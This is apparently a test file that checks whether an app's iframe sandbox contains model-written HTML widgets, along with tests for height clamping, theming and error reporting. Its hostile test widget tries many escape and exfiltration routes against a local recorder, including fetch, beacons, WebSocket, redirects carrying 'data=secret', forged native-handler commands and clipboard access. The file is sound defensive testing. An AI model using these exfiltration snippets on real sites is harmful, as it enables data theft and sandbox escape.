// Model-written widgets in the real window: a hostile widget inside our page reaches nothing outside its
// frame, and the frame sizes, themes and answers widgets as the thread view will show them.
import { createServer, type Server } from "node:http";
import { join } from "node:path";
import { repo, runInPage, sandbox } from "./harness";
import { bundleForPage } from "./pages/bundle";

let recorder: Server;
let origin: string;
let port: number;
const received: string[] = [];

beforeAll(async () => {
  recorder = createServer((req, res) => {
    received.push(`${req.method} ${req.url}`);
    if (req.url === "/allowed.js") {
      res.writeHead(200, { "content-type": "text/javascript" });
      res.end("window.allowedScriptRan = true;");
      return;
    }
    res.writeHead(200, { "content-type": "text/plain", "access-control-allow-origin": "*" });
    res.end("recorded");
  });
  await new Promise<void>((resolve) => recorder.listen(0, "127.0.0.1", resolve));
  port = (recorder.address() as { port: number }).port;
  origin = `http://127.0.0.1:${port}`;
});
afterAll(async () => {
  await new Promise<void>((resolve) => recorder.close(() => resolve()));
});

async function widgetBundle(): Promise<string> {
  // Test builds allow scripts from the loopback recorder; everything else stays blocked.
  const before = process.env.VITE_MORVO_WIDGET_SCRIPT_ORIGINS;
  process.env.VITE_MORVO_WIDGET_SCRIPT_ORIGINS = `${origin},${origin}`;
  try {
    return await bundleForPage(join(repo, "web/ui/testing/widget-frames.tsx"), "morvoWidgets");
  } finally {
    if (before === undefined) delete process.env.VITE_MORVO_WIDGET_SCRIPT_ORIGINS;
    else process.env.VITE_MORVO_WIDGET_SCRIPT_ORIGINS = before;
  }
}

/** Every way out a widget might try, each aimed at the recorder; the widget reports what it saw. */
function hostileWidget(recorderOrigin: string, otherOrigin: string): string {
  return `<meta http-equiv="refresh" content="2;url=${recorderOrigin}/refresh">
<form id="f" action="${recorderOrigin}/form" method="post"><input name="x" value="1"></form>
<link rel="stylesheet" href="${recorderOrigin}/style.css">
<img src="${recorderOrigin}/image.png">
<script src="${otherOrigin}/unlisted.js"></script>
<script src="${recorderOrigin}/allowed.js"></script>
<script>
var seen = {};
function attempt(name, run) { try { var r = run(); seen[name] = r === undefined ? "ran" : String(r); } catch (e) { seen[name] = "threw"; } }
attempt("parentDocument", function () { return parent.document.title; });
attempt("topLocation", function () { top.location.href = "${recorderOrigin}/top"; });
attempt("open", function () { return window.open("${recorderOrigin}/open") === null ? "null" : "window"; });
attempt("internals", function () { return typeof window.__MORVO_INTERNALS__; });
attempt("handler", function () {
  var h = window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.morvo;
  if (!h) return "absent";
  h.postMessage({ id: 1, cmd: "open_url", args: { url: "https://example.com/no-token" } }).catch(function () {});
  h.postMessage({ id: 2, cmd: "open_url", args: { url: "https://example.com/guessed" }, token: "guessed" }).catch(function () {});
  return "posted";
});
attempt("fetch", function () { fetch("${recorderOrigin}/fetch").catch(function () {}); });
attempt("xhr", function () { var x = new XMLHttpRequest(); x.open("GET", "${recorderOrigin}/xhr"); x.send(); });
attempt("websocket", function () { new WebSocket("ws://127.0.0.1:${new URL(recorderOrigin).port}/ws"); });
attempt("eventsource", function () { new EventSource("${recorderOrigin}/events"); });
attempt("beacon", function () { return navigator.sendBeacon("${recorderOrigin}/beacon", "x"); });
attempt("image", function () { new Image().src = "${recorderOrigin}/dynamic.png"; });
attempt("form", function () { document.getElementById("f").submit(); });
attempt("rtc", function () {
  if (typeof RTCPeerConnection !== "function") return "absent";
  var pc = new RTCPeerConnection({ iceServers: [{ urls: "stun:127.0.0.1:${new URL(recorderOrigin).port}" }] });
  pc.createDataChannel("x");
  pc.createOffer().then(function (o) { return pc.setLocalDescription(o); }).catch(function () {});
});
seen.allowedScript = window.allowedScriptRan === true;
setTimeout(function () { window.vuri.ask("report " + JSON.stringify(seen)); }, 300);
setTimeout(function () { location.href = "${recorderOrigin}/location?data=secret"; }, 1200);
</script>`;
}

describe("widgets in the real window", () => {
  it("keeps a hostile widget inside its frame: nothing reaches the recorder, no command runs, the page stays", async () => {
    const box = sandbox();
    const run = await runInPage(
      box,
      async (report, _host, data) => {
        (0, eval)(data.bundle);
        const asks: string[] = [];
        const container = document.createElement("div");
        document.body.append(container);
        (window as any).morvoWidgets.mountWidgets(container, [{ title: "Hostile", html: data.html, onAsk: (t: string) => asks.push(t) }]);
        const sleep = (ms: number) => new Promise((r) => setTimeout(r, ms));
        let bar = "";
        for (let i = 0; i < 100 && !bar.includes("report"); i++) {
          await sleep(100);
          bar = document.querySelector('[aria-label="Widget request"]')?.textContent ?? "";
        }
        // The meta refresh and the location change come later; give them time to try.
        await sleep(4000);
        await report({ bar, page: location.href, frames: document.querySelectorAll("iframe").length });
      },
      { data: { bundle: await widgetBundle(), html: hostileWidget(origin, `http://localhost:${port}`) }, timeoutMs: 110_000 },
    );
    expect(run.code, run.stderr).toBe(0);
    const [result] = run.reports as { bar: string; page: string }[];
    expect(result, JSON.stringify(run.reports)).toHaveProperty("bar");
    const seen = JSON.parse(result.bar.slice(result.bar.indexOf("{"), result.bar.lastIndexOf("}") + 1));
    expect(seen).toMatchObject({ parentDocument: "threw", open: "null", internals: "undefined", allowedScript: true });
    expect(result.page.startsWith("morvo://localhost/")).toBe(true);
    // Only the allowed script (a busy run may draw the widget, and so fetch it, more than once).
    expect([...new Set(received)]).toEqual(["GET /allowed.js"]);
    expect(box.opened()).toEqual([]);
  });

  it("clamps heights, re-themes without reloading, keeps two widgets apart and offers asks only when sending is possible", async () => {
    const reporter = (name: string, height: number) => `<div id="v">${name}</div><script>
var id = Math.random().toString(36).slice(2);
document.body.style.height = "${height}px";
window.addEventListener("message", function (e) {
  if (!e.data || e.data.kind !== "vuri-widget-tokens") return;
  setTimeout(function () {
    window.vuri.ask("${name} " + id + " " + getComputedStyle(document.documentElement).colorScheme);
  }, 100);
});
${name === "B" ? 'setTimeout(function () { Promise.reject(new Error("boom in B")); }, 200);' : ""}
</script>`;
    const run = await runInPage(
      sandbox(),
      async (report, _host, data) => {
        (0, eval)(data.bundle);
        const style = document.createElement("style");
        style.textContent = ".wtest{color:oklch(20% 0.01 100);font-family:serif} html.wdark .wtest{color:oklch(95% 0.006 100)}";
        document.head.append(style);
        const container = document.createElement("div");
        container.className = "wtest";
        document.body.append(container);
        const sent: string[] = [];
        const sleep = (ms: number) => new Promise((r) => setTimeout(r, ms));
        const figures = () => [...container.querySelectorAll("figure")];
        const barOf = (i: number) => figures()[i]?.querySelector('[aria-label="Widget request"]')?.textContent ?? "";
        const until = async (check: () => boolean) => {
          // Up to a minute: on a loaded machine a widget can take many seconds to load and answer.
          for (let i = 0; i < 600 && !check(); i++) await sleep(100);
          return check();
        };
        const onAsk = (t: string) => sent.push(t);
        const show = (window as any).morvoWidgets.mountWidgets(container, [
          { title: "A", html: data.a, onAsk, onSave: () => true },
          { title: "B", html: data.b, onAsk },
        ]);
        const alertOf = (i: number) => figures()[i]?.querySelector('[role="alert"]') ?? null;
        await until(() => barOf(0).includes("light") && barOf(1).includes("light") && alertOf(1) !== null);
        const heights = [...container.querySelectorAll("iframe")].map((f) => (f as HTMLIFrameElement).style.height);
        const schemes = [...container.querySelectorAll("iframe")].map((f) => (f as HTMLIFrameElement).style.colorScheme);
        const firstA = barOf(0);
        const firstB = barOf(1);
        const alert = alertOf(1)?.textContent ?? "";
        const alertInA = alertOf(0) !== null;
        // Ask to fix sends one message naming the widget and its error.
        (alertOf(1)?.querySelector("button") as HTMLButtonElement | null)?.click();
        // Switch the theme: the widgets keep their state (same id) and hear the dark scheme.
        document.documentElement.classList.add("wdark");
        await until(() => barOf(0).includes("dark"));
        const darkA = barOf(0);
        const darkScheme = (container.querySelector("iframe") as HTMLIFrameElement).style.colorScheme;
        // While a reply streams there is no onAsk: an ask shows no bar, and a new one after it ends does.
        (figures()[0].querySelector('[aria-label="Widget request"] button:last-child') as HTMLButtonElement | null)?.click();
        show([{ title: "A", html: data.a }, { title: "B", html: data.b }]);
        document.documentElement.classList.remove("wdark");
        // The frames read the theme on an animation frame, which a loaded machine gives late: the light theme
        // must have reached them before the dark one comes back, or the two changes read as none.
        await until(() => [...container.querySelectorAll("iframe")].every((f) => (f as HTMLIFrameElement).style.colorScheme === "light"));
        await sleep(1500);
        const barWhileStreaming = barOf(0);
        show([{ title: "A", html: data.a, onAsk }, { title: "B", html: data.b, onAsk }]);
        document.documentElement.classList.add("wdark");
        await until(() => barOf(0).includes("dark"));
        await report({ heights, schemes, firstA, firstB, alert, alertInA, sent, darkA, darkScheme, barWhileStreaming, barAfter: barOf(0) });
      },
      { data: { bundle: await widgetBundle(), a: reporter("A", 50), b: reporter("B", 2000) }, timeoutMs: 110_000 },
    );
    expect(run.code, run.stderr).toBe(0);
    const [r] = run.reports as any[];
    expect(r, JSON.stringify(run.reports)).toHaveProperty("heights");
    expect(r.heights).toEqual(["120px", "900px"]);
    expect(r.schemes).toEqual(["light", "light"]);
    const idOf = (bar: string) => bar.split(" ")[2];
    expect(r.firstA).toMatch(/^Send “A \w+ light”\?/);
    expect(r.firstB).toMatch(/^Send “B \w+ light”\?/);
    expect(r.alert).toContain("This widget hit an error: ");
    expect(r.alert).toContain("boom in B");
    expect(r.alertInA).toBe(false);
    expect(r.sent).toHaveLength(1);
    expect(r.sent[0]).toMatch(/^The widget "B" hit this error: .*boom in B.*\. Please fix it\.$/);
    expect(r.darkA).toMatch(/^Send “A \w+ dark”\?/);
    expect(idOf(r.darkA)).toBe(idOf(r.firstA));
    expect(r.darkScheme).toBe("dark");
    expect(r.barWhileStreaming).toBe("");
    expect(idOf(r.barAfter)).toBe(idOf(r.firstA));
  });
});

describe("widgets that misbehave in the real window", () => {
  it("refuses a widget's clipboard reads and writes without a click", async () => {
    const box = sandbox();
    const widget = `<script>
var seen = {};
function settle(name, promise) {
  return promise.then(function (v) { seen[name] = "allowed: " + v; }, function (e) { seen[name] = "refused"; });
}
var tries = [
  settle("read", navigator.clipboard ? navigator.clipboard.readText() : Promise.reject()),
  settle("write", navigator.clipboard ? navigator.clipboard.writeText("written by a widget") : Promise.reject()),
];
var area = document.createElement("textarea");
area.value = "copied by a widget";
document.body.appendChild(area);
area.select();
try { seen.copyCommand = document.execCommand("copy") ? "allowed" : "refused"; } catch (e) { seen.copyCommand = "refused"; }
try { seen.pasteCommand = document.execCommand("paste") ? "allowed" : "refused"; } catch (e) { seen.pasteCommand = "refused"; }
Promise.all(tries).then(function () { window.vuri.ask("report " + JSON.stringify(seen)); });
</script>`;
    const run = await runInPage(
      box,
      async (report, host, data) => {
        (0, eval)(data.bundle);
        const container = document.createElement("div");
        document.body.append(container);
        (window as any).morvoWidgets.mountWidgets(container, [{ title: "Clipboard", html: data.html, onAsk: () => {} }]);
        const sleep = (ms: number) => new Promise((r) => setTimeout(r, ms));
        let bar = "";
        for (let i = 0; i < 200 && !bar.includes("report"); i++) {
          await sleep(100);
          bar = document.querySelector('[aria-label="Widget request"]')?.textContent ?? "";
        }
        await report({ bar, clipboard: (await host({ clipboard: true })).text ?? null });
      },
      { args: ["--test-input"], data: { bundle: await widgetBundle(), html: widget }, timeoutMs: 110_000 },
    );
    expect(run.code, run.stderr).toBe(0);
    const [result] = run.reports as { bar: string; clipboard: string | null }[];
    expect(result.bar, JSON.stringify(run.reports)).toContain("report");
    const seen = JSON.parse(result.bar.slice(result.bar.indexOf("{"), result.bar.lastIndexOf("}") + 1));
    expect(seen).toEqual({ read: "refused", write: "refused", copyCommand: "refused", pasteCommand: "refused" });
    expect(result.clipboard ?? "").not.toMatch(/by a widget/);
  });
});
